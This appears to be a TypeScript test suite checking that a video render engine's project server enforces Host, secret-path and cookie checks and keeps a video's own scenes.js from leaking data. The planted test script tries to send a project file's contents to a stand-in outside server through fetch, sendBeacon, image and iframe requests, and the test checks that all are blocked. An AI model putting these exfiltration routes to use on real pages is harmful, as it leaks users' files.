// A render's project server: only its own Host, only under its secret, under /r/ only
// the video's folder and what the render names; and a video's own scenes.js in the
// player page can read what the page may read but send nothing anywhere else.
import { test, before, after } from 'node:test';
import assert from 'node:assert/strict';
import { createServer, request, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { mkdirSync, mkdtempSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { addressesIn, serve, type ProjectServer } from '../../engine/render/project-server.ts';
import { closeAll, launch, openPage } from '../../engine/render/browser.ts';
import { makeAssets } from '../../engine/project/project.ts';

let base: string, app: string, work: string, proj: string;
let srv: ProjectServer;
let outside: Server;
let outsidePort = 0;
const heard: string[] = [];
const kept = process.env.KORRIN_CACHE;

function put(file: string, body: string | Buffer): void {
  mkdirSync(join(file, '..'), { recursive: true });
  writeFileSync(file, body);
}

// A stand-in player page whose runtime waits for the video's own script to finish.
const PLAYER = `<!doctype html><html><head></head><body><div id="stage"></div>
<script>window.KS = { init: async function () { await (window.ownDone || Promise.resolve()); return { sfx: [], captions: [], captionLayer: null, got: window.got || null }; }, render: function () {} };</script>
</body></html>`;

/** Raw GET with any Host and cookie; the status and body. */
function raw(port: number, path: string, headers: Record<string, string> = {}): Promise<{ status: number; body: string; cookie: string }> {
  return new Promise((done, fail) => {
    const r = request({ host: '127.0.0.1', port, path, headers: { host: `127.0.0.1:${port}`, ...headers }, setHost: false }, (res) => {
      let body = '';
      res.on('data', (c) => { body += c; });
      res.on('end', () => done({ status: res.statusCode || 0, body, cookie: String(res.headers['set-cookie'] || '') }));
    });
    r.on('error', fail);
    r.end();
  });
}

before(async () => {
  base = mkdtempSync(join(tmpdir(), 'zv-lock-'));
  process.env.KORRIN_CACHE = join(base, 'cache');
  app = join(base, 'app');
  work = join(base, 'work');
  proj = join(work, 'projects', 'promo');
  put(join(app, 'engine', 'player.html'), PLAYER);
  put(join(proj, 'assets', 'own.txt'), 'own file');
  put(join(work, 'shared', 'logo.txt'), 'named file');
  put(join(work, 'projects', 'other', 'notes.txt'), 'another video');
  put(join(work, 'notes.txt'), 'the owner\'s notes');
  outside = createServer((req, res) => { heard.push(`${req.method} ${req.url}`); res.end('ok'); });
  await new Promise<void>((r) => outside.listen(0, '127.0.0.1', () => r()));
  outsidePort = (outside.address() as AddressInfo).port;
  const leak = `http://127.0.0.1:${outsidePort}`;
  put(join(proj, 'scenes.js'), `window.ownDone = (async () => {
    const mine = await (await fetch('/r/projects/promo/assets/own.txt')).text();
    let other = 'refused';
    try { other = (await fetch('/r/projects/other/notes.txt')).status + ''; } catch (e) { other = 'failed'; }
    const sent = [];
    for (const go of [
      () => fetch('${leak}/fetch?d=' + encodeURIComponent(mine), { mode: 'no-cors' }),
      () => navigator.sendBeacon('${leak}/beacon', mine),
      () => new Promise((ok) => { const i = new Image(); i.onload = i.onerror = ok; i.src = '${leak}/img?d=' + mine; }),
      () => new Promise((ok) => { const f = document.createElement('iframe'); f.onload = f.onerror = ok; f.src = '${leak}/frame'; document.body.appendChild(f); setTimeout(ok, 500); }),
    ]) { try { await go(); sent.push('tried'); } catch (e) { sent.push('blocked'); } }
    window.got = { mine, other, sent };
  })();`);
  srv = await serve({ app, work, project: proj, localCache: join(base, 'lc'), lock: { named: addressesIn({ layers: [{ src: '/r/shared/logo.txt' }], css: "url('/r/projects/other/nope')", root: '/r/' }) } });
});

after(async () => {
  await closeAll();
  await srv?.close();
  await new Promise<void>((r) => outside.close(() => r()));
  if (kept === undefined) delete process.env.KORRIN_CACHE; else process.env.KORRIN_CACHE = kept;
  rmSync(base, { recursive: true, force: true });
});

test('only its own Host, only under its secret, under /r/ only the video and what the render names', async () => {
  const secret = new URL(srv.base).pathname.slice(1);
  assert.match(secret, /^[0-9a-f]{48}$/);
  const page = `/${secret}/studio/engine/player.html`;
  assert.equal((await raw(srv.port, page, { host: `evil.example:${srv.port}` })).status, 421);
  assert.equal((await raw(srv.port, page, { host: `localhost:${srv.port}` })).status, 421);
  assert.equal((await raw(srv.port, '/studio/engine/player.html')).status, 404, 'no secret, no page');
  assert.equal((await raw(srv.port, `/${'0'.repeat(48)}/studio/engine/player.html`)).status, 404);
  const first = await raw(srv.port, page);
  assert.equal(first.status, 200);
  assert.match(first.cookie, new RegExp(`^zr=${secret}; Path=/; HttpOnly; SameSite=Strict`));
  const cookie = { cookie: `zr=${secret}` };
  const rows: Array<[string, number]> = [
    ['/r/projects/promo/assets/own.txt', 200],
    ['/r/shared/logo.txt', 200],
    ['/r/projects/other/notes.txt', 404],
    ['/r/notes.txt', 404],
    ['/p/assets/own.txt', 200],
  ];
  for (const [path, want] of rows) {
    assert.equal((await raw(srv.port, path, cookie)).status, want, path);
    assert.equal((await raw(srv.port, path)).status, 404, `${path} without the secret`);
  }
});

test("a video's own scenes.js reads what the page may read and gets nothing out", async () => {
  const browser = await launch();
  const assets = makeAssets({ workDir: work, projectDir: proj, cacheRoot: join(base, 'lc') });
  const { info } = await openPage(browser, srv.base, { W: 64, H: 36, total: 1 }, 1, { project: { title: 't' }, assets, ownScenes: true });
  const got = (info as any).got;
  assert.equal(got.mine, 'own file');
  assert.equal(got.other, '404');
  await new Promise((r) => setTimeout(r, 300));
  assert.deepEqual(heard, [], 'the outside address heard nothing');
});
